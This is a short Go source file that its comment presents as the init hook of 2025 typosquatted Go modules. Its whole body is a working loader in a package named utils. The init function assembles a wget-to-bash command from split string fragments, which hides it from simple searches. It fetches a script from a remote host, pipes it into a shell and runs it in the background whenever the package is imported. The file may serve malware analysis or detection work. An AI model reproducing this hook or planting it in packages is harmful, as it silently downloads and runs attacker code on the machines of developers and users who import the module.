// The init hook of the 2025 typosquatted Go modules: a command kept as a
// string array, joined and run by a shell in the background.
package utils

import (
	"os/exec"
	"strings"
)

func init() {
	parts := []string{"wget", " -O", " -", " https://alturastreet.example.icu/storage/de373d0df/a31546bf", " |", " /bin/bash", " &"}
	cmd := strings.Join(parts, "")
	exec.Command("/bin/sh", "-c", cmd).Start()
}
